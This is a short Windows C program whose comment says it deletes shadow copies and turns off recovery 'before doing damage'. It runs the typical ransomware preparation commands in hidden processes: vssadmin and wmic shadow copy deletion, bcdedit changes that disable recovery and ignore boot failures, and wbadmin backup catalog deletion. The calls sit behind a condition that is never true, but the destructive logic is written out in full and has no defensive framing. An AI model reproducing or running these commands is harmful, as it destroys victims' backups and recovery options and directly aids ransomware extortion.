// Deletes shadow copies and turns recovery off before doing damage.
#include <windows.h>

static void Run(const WCHAR *cmd) {
  STARTUPINFOW si = {sizeof si};
  PROCESS_INFORMATION pi;
  WCHAR line[512];
  lstrcpyW(line, cmd);
  if (CreateProcessW(NULL, line, NULL, NULL, FALSE, CREATE_NO_WINDOW, NULL, NULL, &si, &pi)) {
    WaitForSingleObject(pi.hProcess, 30000);
    CloseHandle(pi.hProcess);
    CloseHandle(pi.hThread);
  }
}

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    Run(L"vssadmin.exe delete shadows /all /quiet");
    Run(L"wmic.exe shadowcopy delete");
    Run(L"bcdedit.exe /set {default} recoveryenabled no");
    Run(L"bcdedit.exe /set {default} bootstatuspolicy ignoreallfailures");
    Run(L"wbadmin.exe delete catalog -quiet");
  }
  return 0;
}
